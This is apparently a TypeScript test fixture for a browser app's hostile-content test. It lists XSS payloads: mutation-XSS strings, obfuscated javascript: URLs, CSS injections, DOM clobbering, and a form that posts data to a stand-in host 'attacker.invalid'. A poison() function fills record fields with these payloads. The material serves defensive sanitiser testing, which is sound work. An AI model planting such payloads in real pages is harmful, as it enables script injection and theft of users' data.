// Markup and address attacks for the hostile-content browser test. Every script
// they would run sets window.__pwned (or its parent's) or raises a dialog; every
// address they name is on ATTACKER, a host that must never be asked for.
export const ATTACKER = 'attacker.invalid'
const A = `https://${ATTACKER}`
/** A web picture inside rich text is content: the download loop stores it like any content picture. */
export const INLINE_PICTURE = `${A}/pixel.png`

/** Markup placed in texts: names, titles, rich texts, captions, translations. */
export const MARKUP: string[] = [
  `<img src=x onerror="top.__pwned='img-onerror'">`,
  `<script>top.__pwned='script'</script>`,
  `<svg onload="top.__pwned='svg-onload'"><circle r=1 /></svg>`,
  `<svg><script>top.__pwned='svg-script'</script></svg>`,
  `<svg><a xlink:href="javascript:top.__pwned='svg-xlink'"><text y=20>svg link</text></a></svg>`,
  `<svg><animate href=#x attributeName=href values="javascript:top.__pwned='animate'" /><a id=x><text y=20>anim</text></a></svg>`,
  `<math><mtext><table><mglyph><style><img src=x onerror="top.__pwned='math-mxss'">`,
  `<math><maction actiontype=statusline xlink:href="javascript:top.__pwned='maction'">m</maction></math>`,
  `<form><math><mtext></form><form><mglyph><style></math><img src onerror="top.__pwned='form-mxss'">`,
  `<noscript><p title="</noscript><img src=x onerror=top.__pwned='noscript'>">`,
  `<svg></p><style><a id="</style><img src=1 onerror=top.__pwned='style-mxss'>">`,
  `<iframe src="javascript:parent.__pwned='iframe-js'"></iframe>`,
  `<iframe srcdoc="<script>parent.__pwned='srcdoc'</script>"></iframe>`,
  `<iframe src="${A}/frame"></iframe>`,
  `<object data="${A}/object.swf"></object><embed src="${A}/embed.swf">`,
  `<form action="${A}/steal" method=post><input name=q value=1><button>send form</button></form>`,
  `<base href="${A}/">`,
  `<meta http-equiv="refresh" content="0;url=${A}/refresh">`,
  `<meta http-equiv="Content-Security-Policy" content="script-src *">`,
  `<link rel=stylesheet href="${A}/sheet.css"><link rel=prefetch href="${A}/prefetch">`,
  `<style>@import url(${A}/import.css); body{background:url(${A}/bg.png)}</style>`,
  `<div style="background-image:url(${A}/style-attr.png);position:fixed;inset:0;z-index:99999">overlay</div>`,
  `<img src="${INLINE_PICTURE}" srcset="${A}/srcset.png 2x" alt=pixel>`,
  `<video poster="${A}/poster.png"><source src="${A}/v.mp4"></video><audio src="${A}/a.mp3"></audio>`,
  `<a href="javascript:top.__pwned='a-js'">tap js</a>`,
  `<a href="JaVaScRiPt:top.__pwned='a-case'">tap case</a>`,
  `<a href="jav&#x09;ascript:top.__pwned='a-tab'">tap tab</a>`,
  `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;top.__pwned='a-entities'">tap entities</a>`,
  `<a href="data:text/html,<script>alert('data')</script>">tap data</a>`,
  `<a href="vbscript:msgbox(1)">tap vbs</a>`,
  `<a href="${A}/link" target=_top onclick="top.__pwned='onclick'">tap onclick</a>`,
  `<a href="#" onmouseover="top.__pwned='hover'" onfocus="top.__pwned='focus'" autofocus tabindex=0>hover</a>`,
  `<details open ontoggle="top.__pwned='ontoggle'"><summary>d</summary></details>`,
  `<input autofocus onfocus="top.__pwned='input-focus'">`,
  `<body onload="top.__pwned='body-onload'">`,
  `"><img src=x onerror=top.__pwned='attr-break'>`,
  `'><svg/onload=top.__pwned='quote-break'>`,
  `{{constructor.constructor('top.__pwned="template"')()}}`,
  `&lt;img src=x onerror=top.__pwned='double-decode'&gt;`,
  `<a id=__appStore name=__appStore>clobber</a><form id=__pwned></form>`,
  `<img src=x onerror="alert('alert')">`,
]

/** Addresses placed where the content names a link, a phone, a mail box or a video. */
export const ADDRESSES: string[] = [
  `javascript:top.__pwned='href-js'`,
  ` JAVASCRIPT:top.__pwned='href-js-case'`,
  `java\u0000script:top.__pwned='href-nul'`,
  `jav\tascript:top.__pwned='href-tab'`,
  `&#106;avascript:top.__pwned='href-entity'`,
  `javascript%3Atop.__pwned%3D'href-percent'`,
  `data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==`,
  `vbscript:msgbox("vbs")`,
  `//${ATTACKER}/protocol-relative`,
  `file:///etc/passwd`,
  `"><img src=x onerror=top.__pwned='address-break'>`,
  `x" onmouseover="top.__pwned='address-attr'`,
  `../../../${ATTACKER}/../#/'-alert(1)-'`,
]

/** A CSS attack in a colour field. */
export const COLOURS: string[] = [
  `red;background:url(${A}/colour.png)`,
  `expression(top.__pwned='expression')`,
  `url(javascript:top.__pwned='css-js')`,
  `#fff}</style><script>top.__pwned='colour'</script>`,
]

// Fields kept as they are: the app reads them as structure, not as content.
const STRUCTURE = new Set([
  'id',
  'type',
  'image',
  'image_url',
  'img',
  'preview',
  'risk_level',
  'crop_id',
  'product_group_id',
  'shortcut',
])
const ADDRESS_FIELDS = new Set([
  'url',
  'contact_url',
  'eshop_link',
  'product_link',
  'crop_link',
  'download_url',
  'video_url',
  'youtube_id',
  'email',
  'phone',
])
const COLOUR_FIELDS = new Set(['color_code'])

export const ROUNDS = 4

/** The markup of one round: a quarter of the corpus, side by side in each text. */
export function markupOf(round: number): string {
  return MARKUP.filter((_, i) => i % ROUNDS === round).join(' ')
}

/**
 * Replaces every text of a record by the round's attack of its kind and
 * reports each replaced field by name. A field's place in the walk picks its
 * address, so one round spreads every address over the records.
 */
export function poison(value: unknown, round: number, seen: Set<string>, path = ''): unknown {
  let n = 0
  const walk = (v: unknown, p: string, field: string): unknown => {
    if (typeof v === 'string') {
      if (STRUCTURE.has(field) || /^crops\[\]$/.test(p.split('.').pop() ?? '')) return v
      seen.add(p)
      n += 1
      if (ADDRESS_FIELDS.has(field)) return ADDRESSES[(n + round * 5) % ADDRESSES.length]
      if (COLOUR_FIELDS.has(field)) return COLOURS[(n + round) % COLOURS.length]
      return markupOf(round)
    }
    if (Array.isArray(v)) return v.map((item) => walk(item, `${p}[]`, field))
    if (v && typeof v === 'object')
      return Object.fromEntries(Object.entries(v).map(([k, x]) => [k, walk(x, `${p}.${k}`, k)]))
    return v
  }
  return walk(value, path, '')
}
